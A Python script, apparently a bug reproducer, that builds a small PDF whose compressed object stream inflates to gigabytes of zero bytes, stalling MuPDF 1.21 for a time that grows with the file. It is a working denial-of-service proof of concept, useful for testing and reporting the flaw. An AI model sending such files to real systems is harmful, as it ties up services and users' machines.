#!/usr/bin/env python3
"""Writes a small PDF that keeps the kit (MuPDF 1.21) busy for a time that grows
with the file: object 5 sits in an object stream whose data inflates to
N GiB of zero bytes after its header, and the page refers to it. MuPDF's
lexer reads zero bytes as white space and streams through all of them looking
for the object (memory stays small). 8 GiB (an 8.5 MB file) took 43 s for the
kit's open, count and write on the development machine.

usage: kit-slow-objstm.py OUT.pdf [GiB]"""

import struct
import sys
import zlib

out = sys.argv[1]
gib = int(sys.argv[2]) if len(sys.argv) > 2 else 8

z = zlib.compressobj(9)
data = z.compress(b"5 0 " + b"\0" * (1 << 20)) + z.flush(zlib.Z_FULL_FLUSH)
block = z.compress(b"\0" * (1 << 20)) + z.flush(zlib.Z_FULL_FLUSH)
data += block * (gib * 1024 - 1) + z.flush()


def obj(n, body):
    return b"%d 0 obj\n" % n + body + b"\nendobj\n"


pdf = b"%PDF-1.5\n"
offsets = {}
for n, body in [(1, b"<< /Type /Catalog /Pages 2 0 R >>"),
                (2, b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>"),
                (3, b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Extra 5 0 R >>"),
                (4, b"<< /Type /ObjStm /N 1 /First 4 /Filter /FlateDecode /Length %d >>\nstream\n" % len(data)
                 + data + b"\nendstream")]:
    offsets[n] = len(pdf)
    pdf += obj(n, body)
xref = len(pdf)
rows = b"\x00" + struct.pack(">IH", 0, 65535)
for n in (1, 2, 3, 4):
    rows += b"\x01" + struct.pack(">IH", offsets[n], 0)
rows += b"\x02" + struct.pack(">IH", 4, 0)  # object 5: first member of stream 4
rows += b"\x01" + struct.pack(">IH", xref, 0)
pdf += obj(6, b"<< /Type /XRef /Size 7 /W [1 4 2] /Root 1 0 R /Length %d >>\nstream\n" % len(rows) + rows
           + b"\nendstream")
pdf += b"startxref\n%d\n%%%%EOF\n" % xref
with open(out, "wb") as f:
    f.write(pdf)
